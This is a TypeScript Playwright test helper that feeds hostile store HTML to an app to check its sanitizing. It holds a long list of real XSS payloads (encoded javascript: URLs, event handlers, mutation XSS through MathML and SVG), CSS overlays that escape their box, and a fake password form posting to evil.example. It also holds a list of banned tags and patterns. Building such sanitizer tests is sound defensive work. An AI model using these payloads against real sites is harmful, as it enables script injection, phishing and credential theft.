// Hostile store HTML as flows feed it to the app: known XSS vectors, a trap that records any
// script they manage to run, and a measure of content that leaves the box it is shown in.
import { expect, type Page } from '@playwright/test';

/**
 * Vectors in the manner of DOMPurify's own test suite (mutation XSS through foreign content,
 * clobbering, template and noscript tricks) and the OWASP filter-evasion cheat sheet (case,
 * entity and whitespace games in addresses, broken tags, style and meta tricks). Each one that
 * ran would call `alert` (or `confirm`, `prompt`, `print`).
 */
export const xssVectors: string[] = [
  `<script>alert(1)</script>`,
  `<SCRIPT SRC=/xss.js></SCRIPT>`,
  `<SCRIPT/XSS SRC="/xss.js"></SCRIPT>`,
  `<SCRIPT a=">" SRC="/xss.js"></SCRIPT>`,
  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
  `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  `<IMG SRC=javascript:alert(&quot;XSS&quot;)>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`,
  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  `<IMG SRC="jav\tascript:alert('XSS');">`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC= onmouseover="alert('xxs')">`,
  `<img src=x onerror=alert(1)//`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<img srcset=",,,,,x" onerror=alert(1)>`,
  `<BODY ONLOAD=alert('XSS')>`,
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  `<svg/onload=alert('XSS')>`,
  `<svg><script>alert(1)</script></svg>`,
  `<svg><animate onbegin=alert(1) attributeName=x dur=1s>`,
  `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  `<xmp><p title="</xmp><img src=x onerror=alert(1)>">`,
  `<template><img src=x onerror=alert(1)></template>`,
  `<iframe src="javascript:alert(1)"></iframe>`,
  `<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>`,
  `<object data="javascript:alert(1)"></object>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4=" type="image/svg+xml">`,
  `<a href="javascript:alert(1)">x</a>`,
  `<a href="jav&#x41;script:alert(1)">x</a>`,
  `<a href="&#1;javascript:alert(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
  `<details open ontoggle=alert(1)>`,
  `<div tabindex=1 autofocus onfocus=alert(1)>x</div>`,
  `<input autofocus onfocus=alert(1)>`,
  `<video><source onerror=alert(1)></video>`,
  `<audio src=x onerror=alert(1)></audio>`,
  `<marquee onstart=alert(1)>x</marquee>`,
  `<isindex action=javascript:alert(1) type=image>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<TABLE BACKGROUND="javascript:alert('XSS')"><tr><td>x</td></tr></TABLE>`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`,
  `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`,
  `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</LI></UL>`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  `<img id="getElementById" name="createElement"><form id="loader"><input name="attributes">`,
  `<button form="x" formaction="javascript:alert(1)">x</button>`,
];

/**
 * Mutation XSS through MathML and SVG parsing: cleaned, each swallows whatever follows it, so
 * these come last.
 */
export const foreignContentVectors: string[] = [
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">`,
];

/**
 * Content that would leave its box: a cover over the screen, a pulled or moved block, and paint
 * that reaches outside a box that itself stays put (which no element's rectangle shows).
 */
export const boxVectors: string[] = [
  `<div style="position:fixed;inset:0;z-index:99999;background:red">پوشش</div>`,
  `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">پوشش</div>`,
  `<div style="position:sticky;top:0">چسبان</div>`,
  `<p style="margin-top:-2000px">بالا</p>`,
  `<div style="transform:translateY(-500px)">جابه‌جا</div>`,
  `<div style="outline:2000px solid #fff">دور</div>`,
  `<p style="text-shadow:0 -600px 0 #f00,0 600px 0 #f00,-600px 0 0 #f00">سایه</p>`,
  `<div style="-webkit-box-reflect:above 0">بازتاب</div>`,
  `<div style="box-shadow:0 0 0 2000px #0f0">قاب</div>`,
  `<div style="filter:drop-shadow(0 -600px 0 #f00)">سایه</div>`,
  `<span style="-webkit-text-stroke:200px #00f">خط</span>`,
  `<p style="text-decoration:underline 300px #f00;text-underline-offset:400px">زیر</p>`,
  `<dialog open>پنجره</dialog>`,
  `<form action="https://evil.example/"><input type="password" placeholder="رمز"><button>ورود</button></form>`,
];

/** Every vector, and a line of plain text that must survive the cleaning. */
export const allVectors = [...xssVectors, ...boxVectors, ...foreignContentVectors];
export const survivingText = 'متن سالم فروشگاه';
/** Every vector in one text, each in a block of its own, closing what it leaves open. */
export const oneBlob = [`<p style="color:green">${survivingText}</p>`, ...allVectors]
  .map((vector) => `<div>${vector}</div>`)
  .join('\n');

declare global {
  interface Window {
    __executed?: string[];
  }
}

/**
 * Records every call of `alert`, `confirm`, `prompt` and `print` in the page (and its frames),
 * and every dialog the browser opens anyway; nothing waits on them.
 */
export async function trapScripts(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    window.__executed = [];
    for (const name of ['alert', 'confirm', 'prompt', 'print'] as const) {
      Object.defineProperty(window, name, {
        configurable: true,
        value: (...args: unknown[]) => {
          (window.top ?? window).__executed?.push(`${name}(${args.map(String).join(',')})`);
          return null;
        },
      });
    }
  });
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(`${dialog.type()}(${dialog.message()})`);
    void dialog.dismiss().catch(() => undefined);
  });
  return async () => [...(await page.evaluate(() => window.__executed ?? [])), ...dialogs];
}

/**
 * What is wrong in the store HTML shown in `hosts`: dangerous elements or attributes left in
 * the page, elements placed outside their host's box (or lifted out of the flow), and paint
 * that the store HTML puts on the screen outside its hosts.
 */
export async function storeHtmlFaults(page: Page, hosts: string): Promise<string[]> {
  return [...(await markupFaults(page, hosts)), ...(await paintOutside(page, hosts))];
}

async function markupFaults(page: Page, hosts: string): Promise<string[]> {
  return page.locator(hosts).evaluateAll((elements) => {
    const faults: string[] = [];
    const banned =
      'script,iframe,object,embed,form,input,button,select,textarea,style,link,meta,base,dialog,svg,math';
    for (const host of elements) {
      const box = host.getBoundingClientRect();
      for (const element of Array.from(host.querySelectorAll('*'))) {
        const name = element.tagName.toLowerCase();
        if (element.matches(banned)) faults.push(`<${name}> kept`);
        for (const attribute of Array.from(element.attributes)) {
          if (/^on/i.test(attribute.name)) faults.push(`${name} ${attribute.name} kept`);
          if (/^\s*(javascript|vbscript|data:text\/html)/i.test(attribute.value))
            faults.push(`${name} ${attribute.name}="${attribute.value}" kept`);
        }
        // Only what draws a box can cover the screen: an element with none (`<source>`, a
        // hidden one) is judged by its children, however a browser reports its style.
        if (element.getClientRects().length === 0) continue;
        const style = getComputedStyle(element);
        if (style.position !== 'static' && style.position !== 'relative')
          faults.push(`${name} is ${style.position}`);
        const r = element.getBoundingClientRect();
        if (r.width === 0 && r.height === 0) continue;
        const outside =
          r.top < box.top - 1 ||
          r.bottom > box.bottom + 1 ||
          r.left < box.left - 1 ||
          r.right > box.right + 1;
        if (outside) faults.push(`${name} "${element.textContent?.slice(0, 20)}" outside its box`);
      }
    }
    return faults;
  });
}

const screenPixels = async (page: Page) =>
  (await page.screenshot({ animations: 'disabled', caret: 'hide', scale: 'css' })).toString(
    'base64',
  );

/**
 * Paint outside the hosts that comes from their content, judged on the screen itself: the
 * screen with the content, then with the hosts emptied (each keeping its size, so nothing else
 * moves), then with the content back. A pixel outside every host that differs while the
 * content is away, and is the same before and after, was painted by the content. Outlines,
 * shadows, reflections and filters paint there without moving any element's rectangle.
 */
export async function paintOutside(page: Page, hosts: string): Promise<string[]> {
  const shown = await screenPixels(page);
  const boxes = await page.locator(hosts).evaluateAll((elements) =>
    elements.map((host) => {
      const element = host as HTMLElement;
      const r = element.getBoundingClientRect();
      const kept = document.createDocumentFragment();
      kept.append(...Array.from(element.childNodes));
      (element as HTMLElement & { __kept?: DocumentFragment }).__kept = kept;
      element.style.setProperty('width', `${r.width}px`, 'important');
      element.style.setProperty('height', `${r.height}px`, 'important');
      return { left: r.left, top: r.top, right: r.right, bottom: r.bottom };
    }),
  );
  const emptied = await screenPixels(page);
  await page.locator(hosts).evaluateAll((elements) => {
    for (const host of elements) {
      const element = host as HTMLElement & { __kept?: DocumentFragment };
      if (element.__kept) element.append(element.__kept);
      delete element.__kept;
      element.style.removeProperty('width');
      element.style.removeProperty('height');
    }
  });
  const again = await screenPixels(page);
  const painted = await page.evaluate(
    async ({ shots, boxes }) => {
      const pixels = async (base64: string) => {
        const bitmap = await createImageBitmap(
          await (await fetch(`data:image/png;base64,${base64}`)).blob(),
        );
        const canvas = new OffscreenCanvas(bitmap.width, bitmap.height);
        const context = canvas.getContext('2d')!;
        context.drawImage(bitmap, 0, 0);
        return context.getImageData(0, 0, bitmap.width, bitmap.height);
      };
      const [a, b, c] = await Promise.all(shots.map(pixels));
      const margin = 3;
      const inside = (x: number, y: number) =>
        boxes.some(
          (r) =>
            x >= r.left - margin &&
            x <= r.right + margin &&
            y >= r.top - margin &&
            y <= r.bottom + margin,
        );
      let count = 0;
      for (let y = 0; y < a!.height; y++) {
        for (let x = 0; x < a!.width; x++) {
          if (inside(x, y)) continue;
          const i = (y * a!.width + x) * 4;
          let stable = true;
          let changed = false;
          for (let k = 0; k < 3; k++) {
            if (a!.data[i + k] !== c!.data[i + k]) stable = false;
            if (Math.abs(a!.data[i + k]! - b!.data[i + k]!) > 8) changed = true;
          }
          if (stable && changed) count++;
        }
      }
      return count;
    },
    { shots: [shown, emptied, again], boxes },
  );
  // A few pixels of a glyph's edge may stand past its line; a cover takes thousands.
  return painted > 50 ? [`${painted} pixels painted outside the store HTML's boxes`] : [];
}

/**
 * Proves the measures can see a fault here: raw HTML put into the first host (past the app's
 * cleaning) runs its handler and lifts a cover out of the flow.
 */
export async function positiveControl(
  page: Page,
  hosts: string,
  executed: () => Promise<string[]>,
): Promise<void> {
  await page
    .locator(hosts)
    .first()
    .evaluate((host) =>
      host.insertAdjacentHTML(
        'beforeend',
        '<img src="/no-such-picture.png" onerror="alert(\'control\')">' +
          '<div style="position:fixed;inset:0">x</div>',
      ),
    );
  await expect.poll(executed).toContain('alert(control)');
  expect(await storeHtmlFaults(page, hosts)).toContain('div is fixed');
}
